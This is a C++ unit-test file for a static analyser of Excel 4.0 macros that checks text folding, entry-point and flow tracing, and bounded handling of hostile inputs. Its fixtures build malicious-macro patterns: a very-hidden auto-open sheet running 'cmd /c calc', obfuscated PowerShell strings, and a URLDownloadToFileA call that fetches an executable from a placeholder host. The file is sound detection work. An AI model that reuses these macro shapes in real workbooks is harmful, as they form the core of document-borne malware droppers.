// Excel 4.0 macros read statically: folding of constant text, entry points,
// the flow through jumps and written cells, indicators, and hostile shapes
// (loops, name cycles, doubling text, many writes) that must stay bounded.
// Macro sheets are packages made in the test, their formulas as text.

#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <set>

#include <ftok/Macros.h>
#include <ftok/Utf.h>
#include <ftok/Workbook.h>

#include "MemoryZip.h"

namespace {

using namespace ftok::analysis;

std::string escape(std::string_view text) {
  std::string out;
  for (const char c : text) {
    if (c == '&') out += "&amp;";
    else if (c == '<') out += "&lt;";
    else if (c == '"') out += "&quot;";
    else out += c;
  }
  return out;
}

struct Book {
  std::string Visibility = "visible";                      // the macro sheet's
  std::vector<std::pair<std::string, std::string>> Names;  // name, formula
  std::vector<std::pair<std::string, std::string>> Cells;  // cell of column A..., formula without "="
};

// An .xlsm of one macro sheet, "Macro1", and a worksheet.
std::string Xlsm(const Book& book) {
  const std::string rels =
      R"(<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
      R"(<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="xl/workbook.xml"/></Relationships>)";
  std::string names;
  for (const auto& [name, formula] : book.Names) {
    names += "<definedName name=\"" + escape(name) + "\">" + escape(formula) + "</definedName>";
  }
  const std::string workbook =
      R"(<?xml version="1.0"?><workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" )"
      R"(xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"><sheets>)"
      R"(<sheet name="Macro1" sheetId="1" state=")" + book.Visibility + R"(" r:id="rId1"/>)"
      R"(<sheet name="Data" sheetId="2" r:id="rId2"/></sheets><definedNames>)" + names +
      "</definedNames></workbook>";
  const std::string workbookRels =
      R"(<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
      R"(<Relationship Id="rId1" Type="http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet" Target="macrosheets/sheet1.xml"/>)"
      R"(<Relationship Id="rId2" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet" Target="worksheets/sheet1.xml"/>)"
      R"(</Relationships>)";
  std::string cells;
  for (const auto& [cell, formula] : book.Cells) {
    cells += "<row><c r=\"" + cell + "\"><f>" + escape(formula) + "</f></c></row>";
  }
  const std::string ns = R"( xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main")";
  const std::string macro = "<?xml version=\"1.0\"?><xm:macrosheet" + ns +
                            R"( xmlns:xm="http://schemas.microsoft.com/office/excel/2006/main"><sheetData>)" + cells +
                            "</sheetData></xm:macrosheet>";
  const std::string data = "<?xml version=\"1.0\"?><worksheet" + ns + "><sheetData/></worksheet>";
  const ftok::support::ZipMember members[] = {
      {"_rels/.rels", rels}, {"xl/workbook.xml", workbook}, {"xl/_rels/workbook.xml.rels", workbookRels},
      {"xl/macrosheets/sheet1.xml", macro}, {"xl/worksheets/sheet1.xml", data},
  };
  return ftok::support::MakeZip(members);
}

// Findings as lines "kind/detail cell: text", the macro listing left out.
std::vector<std::string> Lines(const MacroReport& report) {
  std::vector<std::string> out;
  for (const MacroFinding& f : report.Findings) {
    if (f.Kind == MacroKind::Macro) continue;
    out.push_back(std::string(MacroKindName(f.Kind)) + "/" + f.Detail + " " + f.Cell + ": " + f.Text);
  }
  return out;
}

MacroReport Analyse(const Book& book, const MacroOptions& options = {}) {
  const std::string zip = Xlsm(book);
  auto reader = ftok::workbook::WorkbookReader::FromBytes(zip, "macro.xlsm");
  return AnalyseMacros(*reader, options);
}

TEST(Macros, FoldsConstantText) {
  const std::pair<const char16_t*, const char16_t*> cases[] = {
      {u"=CHAR(61)&CHAR(69)&CHAR(88)&CHAR(69)&CHAR(67)", u"=EXEC"},
      {u"=CONCATENATE(\"cm\",CHAR(100),\".exe\")", u"cmd.exe"},
      {u"=MID(\"xxcalcxx\",3,4)&LEFT(\".exe!\",4)&RIGHT(\"\",2)", u"calc.exe"},
      {u"=LOWER(\"PowerShell\")&UPPER(\" -nop\")", u"powershell -NOP"},
      {u"=CHAR(60+1)&CHAR(100/2-2)&CHAR(--49)", u"=01"},
      {u"=(\"a\"&(\"b\"))&1&TRUE", u"ab1TRUE"},
      {u"=\"it\"\"s\"", u"it\"s"},
      // Not constant, or no text: nothing.
      {u"=CHAR(A1)", u""},
      {u"=NOW()&\"x\"", u""},
      {u"=CHAR(300)", u""},
      {u"=1+2", u""},
      {u"=MID(\"abc\",0,1)", u""},
  };
  for (const auto& [formula, folded] : cases) {
    EXPECT_EQ(ftok::ToUtf8(FoldConstantText(formula)), ftok::ToUtf8(folded)) << ftok::ToUtf8(formula);
  }
  // Past the text limit a fold gives nothing, and nesting deeper than is
  // folded neither recurses without end.
  MacroOptions small;
  small.MaxTextUnits = 8;
  EXPECT_EQ(FoldConstantText(u"=\"abcde\"&\"fghij\"", small), u"");
  const std::u16string deep = u"=" + std::u16string(100000, u'(') + u"\"a\"" + std::u16string(100000, u')');
  EXPECT_EQ(FoldConstantText(deep), u"");
}

TEST(Macros, AFormulaBuiltCharByCharIsWrittenJumpedToAndRead) {
  Book book;
  book.Visibility = "veryHidden";
  book.Names = {{"auto_OPEN", "Macro1!$A$1"}, {"Helper", "Macro1!$C$1"}};
  book.Cells = {
      {"A1", "FORMULA(CHAR(61)&\"EXEC(\"\"\"&\"cmd /c calc\"&\"\"\")\",A5)"},
      {"A2", "RUN(Helper)"},
      {"A3", "GOTO(A5)"},
      {"A4", "ALERT(\"never reached\")"},
      {"A6", "HALT()"},
      {"C1", "CALL(\"urlmon\",\"URLDownloadToFileA\",\"JJCCJJ\",0,\"http://example.invalid/x\",\"C:\\Users\\Public\\x.exe\",0,0)"},
      {"C2", "RETURN()"},
  };
  const MacroReport report = Analyse(book);
  EXPECT_EQ(report.MacroSheets, 1u);
  EXPECT_EQ(report.AutoEntries, 1u);
  const std::vector<std::string> expected = {
      "hidden/macrosheet : veryHidden",
      "entry/auto A1: auto_OPEN -> Macro1!A1",
      "entry/name C1: Helper -> Macro1!C1",
      "folded/text A1: =FORMULA(\"=EXEC(\"\"cmd /c calc\"\")\",Macro1!A5)",
      "folded/write A5: =EXEC(\"cmd /c calc\")",
      "indicator/command A1: =EXEC(\"cmd /c calc\")",
      "flow/run A2: RUN Macro1!C1",
      "indicator/call C1: urlmon!URLDownloadToFileA",
      "flow/end C2: RETURN",
      "flow/goto A3: GOTO Macro1!A5",
      "indicator/exec A5: cmd /c calc",
      "indicator/command A5: cmd /c calc",
      "flow/end A6: HALT",
      "flow/joined C1: joins a flow already followed at Macro1!C1",
  };
  EXPECT_EQ(Lines(report), expected);
}

TEST(Macros, HostileShapesStayBounded) {
  // A GOTO loop, and entry names that name each other without a cell.
  {
    Book book;
    book.Names = {{"Auto_Open", "Auto_Close"}, {"Auto_Close", "Auto_Open"}, {"Auto_Activate", "Macro1!$A$1"}};
    book.Cells = {{"A1", "GOTO(A2)"}, {"A2", "GOTO(A1)"}};
    const std::vector<std::string> lines = Lines(Analyse(book));
    EXPECT_NE(std::find(lines.begin(), lines.end(), "flow/loop A1: loops back to Macro1!A1; followed once"),
              lines.end());
    EXPECT_NE(std::find(lines.begin(), lines.end(), "entry/auto : Auto_Open (no cell it names)"), lines.end());
  }
  // Text that doubles from cell to cell: 2^40 units if it were built.
  {
    Book book;
    book.Names = {{"Auto_Open", "Macro1!$A$1"}};
    book.Cells = {{"A1", "ALERT(B40)"}, {"B1", "\"xy\""}};
    for (int row = 2; row <= 40; ++row) {
      book.Cells.push_back({"B" + std::to_string(row), "B" + std::to_string(row - 1) + "&B" + std::to_string(row - 1)});
    }
    const std::vector<std::string> lines = Lines(Analyse(book));
    EXPECT_NE(std::find_if(lines.begin(), lines.end(), [](const std::string& l) { return l.starts_with("folded/bomb"); }),
              lines.end());
  }
  // Many FORMULA writes into the cells below, each one step.
  {
    Book book;
    book.Names = {{"Auto_Open", "Macro1!$A$1"}};
    for (int row = 1; row <= 20000; ++row) {
      book.Cells.push_back({"A" + std::to_string(row), "FORMULA(\"=GOTO(A1)\",B" + std::to_string(row) + ")"});
    }
    MacroOptions options;
    options.MaxSteps = 5000;
    const MacroReport report = Analyse(book, options);
    const std::vector<std::string> lines = Lines(report);
    EXPECT_NE(std::find(lines.begin(), lines.end(), "flow/limit : stopped after 5000 steps"), lines.end());
    EXPECT_LT(report.Findings.size(), 30000u);
  }
  // A million FORMULA writes (a SYLK macro sheet of 40 MB): the listing is
  // cut at its share of the findings' budget, and the entry and the flow are
  // still given.
  {
    std::string file = "ID;PWXL;N;E\nO;E\nNN;NAuto_Open;ER1C1\n";
    for (int row = 1; row <= 1000000; ++row) {
      file += "C;Y" + std::to_string(row) + ";X1;EFORMULA(\"=GOTO(R1C1)\",R[1]C2)\n";
    }
    file += "E\n";
    auto reader = ftok::workbook::WorkbookReader::FromBytes(file, "writes.slk");
    const MacroReport report = AnalyseMacros(*reader);
    EXPECT_GT(report.FindingsLeftOut, 0u);
    std::uint64_t bytes = 0;
    for (const MacroFinding& f : report.Findings) bytes += f.Text.size();
    EXPECT_LT(bytes, MacroOptions{}.MaxFindingBytes);
    const std::vector<std::string> lines = Lines(report);
    EXPECT_NE(std::find(lines.begin(), lines.end(), "entry/auto A1: Auto_Open -> writes!A1"), lines.end());
    EXPECT_NE(std::find(lines.begin(), lines.end(), "folded/write B2: =GOTO(R1C1)"), lines.end());
  }
}

}  // namespace
